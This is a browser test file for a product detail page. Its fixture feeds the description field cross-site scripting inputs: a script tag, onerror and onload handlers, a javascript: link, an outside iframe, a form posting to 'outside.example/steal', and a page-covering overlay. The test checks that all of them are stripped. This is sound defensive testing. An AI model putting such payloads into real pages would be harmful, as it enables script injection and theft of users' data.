import { describe, expect, it } from 'vitest'
import { browserSuite, topFrame, waitForTopPage } from './harness'
import { openPhone, passwordLogin } from './productKit'
import { expectAccessible } from './axe'

const suite = browserSuite()
/**
 * Added to a product number to form its id in the members album, so product 3 becomes 2000003.
 */
const MEMBER_OFFSET = 2000000

/**
 * Most script attempts write their own name to window.__ran, so a failure shows which one got
 * through. The empty picture address and the 300-character value serve the layout checks at the
 * end of the test.
 */
const HOSTILE = {
  id: 900,
  goods_name: '危险产品',
  goods_image_url: '',
  pv: 1,
  iscollection: 0,
  params: { 型号: 'X'.repeat(300), 材质: '实木' },
  content: [
    '<p id="harmless">一段普通的介绍。</p>',
    '<script>window.__ran = "script"</script>',
    '<img src="x" onerror="window.__ran = \'img\'">',
    '<a id="js-link" href="javascript:window.__ran=\'link\'">点我</a>',
    '<iframe src="https://outside.example/frame"></iframe>',
    '<svg onload="window.__ran = \'svg\'"><circle r="4"></circle></svg>',
    '<form action="https://outside.example/steal"><input name="q"><button>send</button></form>',
    '<div id="cover" style="position:fixed;inset:0;z-index:9999;background:#000">覆盖</div>',
  ].join(''),
  bg_list: [],
  url: '',
}

describe('product detail', () => {
  it.each([
    [1, ['查看更多']],
    [3, ['查看更多', '查看详情']],
  ])('should offer the buttons of product %s, and no favourite outside a members album', async (id, buttons) => {
    const o = await openPhone(suite.browser)
    try {
      const { page } = o
      await page.goto(suite.platform.url + `/pages/product/detail?id=${id}`)
      await waitForTopPage(page, '/pages/product/detail')
      const bar = topFrame(page).locator('[data-pd-bar]')
      await bar.waitFor()
      expect((await bar.locator('button').allTextContents()).map((t) => t.trim())).toEqual(buttons)
      expect(await topFrame(page).locator('[data-pd-params] .pd-param').count()).toBeGreaterThan(0)
      // each row's label and value stand on one baseline, whatever font each one's script takes
      const baselines = await topFrame(page)
        .locator('[data-pd-params] .pd-param')
        .evaluateAll((rows) =>
          rows.map((row) => {
            const marks = [...row.children].map((cell) => {
              const m = document.createElement('span')
              m.style.cssText = 'display:inline-block;width:0;height:0'
              cell.prepend(m)
              const y = m.getBoundingClientRect().top
              m.remove()
              return y
            })
            return Math.abs(marks[0]! - marks[1]!) < 0.5
          }),
        )
      expect(baselines.every(Boolean)).toBe(true)
      // the description's pictures load lazily and stay within the page
      const pictures = topFrame(page).locator('[data-pd-content] img')
      await pictures.first().waitFor({ state: 'attached' })
      const fit = await pictures.evaluateAll((imgs) =>
        imgs.map((i) => [i.getAttribute('loading'), i.getBoundingClientRect().width <= window.innerWidth]),
      )
      expect(fit.every(([lazy, within]) => lazy === 'lazy' && within === true)).toBe(true)
      expect(await topFrame(page).locator('[data-pd-favorite]').count()).toBe(0)
      expect(await topFrame(page).locator('.tb-title').textContent()).toContain(String(id))
      await expectAccessible(page)
      expect(o.errors).toEqual([])
    } finally {
      await o.context.close()
    }
  })

  it('should run nothing from a hostile description and draw no empty box without a picture', async () => {
    const o = await openPhone(suite.browser)
    try {
      const { page } = o
      const dialogs: string[] = []
      page.on('dialog', (d) => {
        dialogs.push(d.message())
        void d.dismiss()
      })
      const origin = new URL(suite.platform.url).origin
      await page.route('**/api/assembly/detail**', (route) => route.fulfill({ json: { code: 1, msg: '', data: HOSTILE } }))
      await page.goto(suite.platform.url + '/pages/product/detail?id=900')
      await waitForTopPage(page, '/pages/product/detail')
      const frame = topFrame(page)
      await frame.locator('#user-content-harmless').waitFor()
      const content = frame.locator('[data-pd-content]')
      expect(await content.locator('script, iframe, form, [onerror], [onload]').count()).toBe(0)
      expect(await content.locator('a[href^="javascript"]').count()).toBe(0)
      // the owner's fixed box stays in the flow of the description instead of covering the page
      expect(await frame.locator('#user-content-cover').evaluate((el) => getComputedStyle(el).position)).toBe('static')
      if (await frame.locator('#user-content-js-link').count()) await frame.locator('#user-content-js-link').click()
      expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran ?? null)).toBeNull()
      expect(dialogs).toEqual([])
      expect(o.requests.filter((r) => new URL(r.url).origin !== origin)).toEqual([])
      expect(await frame.locator('[data-pd-bar]').isVisible()).toBe(true)

      expect(await frame.locator('.pd-picture').count()).toBe(0)
      const longValue = frame.locator('.pd-param dd').first()
      const [lineHeight, height, cut] = await longValue.evaluate((el) => [
        parseFloat(getComputedStyle(el).lineHeight),
        el.clientHeight,
        el.scrollWidth > el.clientWidth,
      ])
      expect(height).toBeLessThanOrEqual(lineHeight + 1)
      expect(cut).toBe(true)
      expect(o.errors).toEqual([])
    } finally {
      await o.context.close()
    }
  })

  it('should show a message and a way on when the product does not exist', async () => {
    const o = await openPhone(suite.browser)
    try {
      const { page } = o
      // The answer is an ordinary HTTP success; the failure is told only by `code`, and `msg` is
      // the text the page must show.
      await page.route('**/api/assembly/detail**', (route) => route.fulfill({ json: { code: 2, msg: '产品已下架', data: null } }))
      await page.goto(suite.platform.url + '/pages/product/detail?id=5')
      await waitForTopPage(page, '/pages/product/detail')
      const failed = topFrame(page).locator('[data-pd-failed]')
      await expect.poll(() => failed.textContent()).toContain('产品已下架')
      await expectAccessible(page)
      // opened on its own, "查看更多" goes to the album's first screen instead of asking to quit
      await failed.locator('[data-pd-more]').click()
      await waitForTopPage(page, '/pages/index/index')
      expect(o.errors).toEqual([])
    } finally {
      await o.context.close()
    }
  })

  it('should favourite through the login page and follow the platform afterwards', async () => {
    await suite.platform.setAlbum('demo-member')
    const o = await openPhone(suite.browser)
    try {
      const { page } = o
      const id = MEMBER_OFFSET + 3
      await page.goto(suite.platform.url + `/pages/product/detail?id=${id}`)
      // the members album asks for a login on its first screen; this page is a deep link and stays
      await waitForTopPage(page, '/pages/product/detail')
      const heart = topFrame(page).locator('[data-pd-favorite]')
      await expect.poll(() => heart.getAttribute('data-collected')).toBe('0')
      const favouriteRequests = () => o.requests.filter((r) => r.url.includes('/api/user/collection?')).length
      await heart.click()
      await waitForTopPage(page, '/pages/center/login')
      expect(favouriteRequests()).toBe(0)

      await passwordLogin(page, 'member', 'member123')
      await waitForTopPage(page, '/pages/product/detail')
      // the product is asked for again for the user now logged in: it is among the member's favourites
      await expect.poll(() => heart.getAttribute('data-collected')).toBe('1')
      await expectAccessible(page)
      await heart.click()
      await expect.poll(() => o.toasts()).toContain('取消成功')
      await expect.poll(() => heart.getAttribute('data-collected')).toBe('0')
      const token = await page.evaluate(() => localStorage.getItem('user_token') ?? '')
      const list = await fetch(`${suite.platform.url}/api/user/collection_list?page=1&size=50`, {
        headers: { alias: 'demo', 'user-token': token },
      }).then((r) => r.json())
      const kept = (list.data.data as { type: string; object_id: number }[]).filter((f) => f.type === 'assembly').map((f) => f.object_id)
      expect(kept).not.toContain(id)
      expect(kept).toContain(MEMBER_OFFSET + 6)

      await suite.platform.expireToken(token)
      await heart.click()
      await waitForTopPage(page, '/pages/center/login')
      expect(await page.evaluate(() => localStorage.getItem('user_token'))).toBeNull()
      // the login page says why it is back
      await expect.poll(() => topFrame(page).locator('[data-login-expired]').textContent()).toBe('登录已过期，请重新登录')
      expect(o.errors).toEqual([])
    } finally {
      await o.context.close()
    }
  })
})
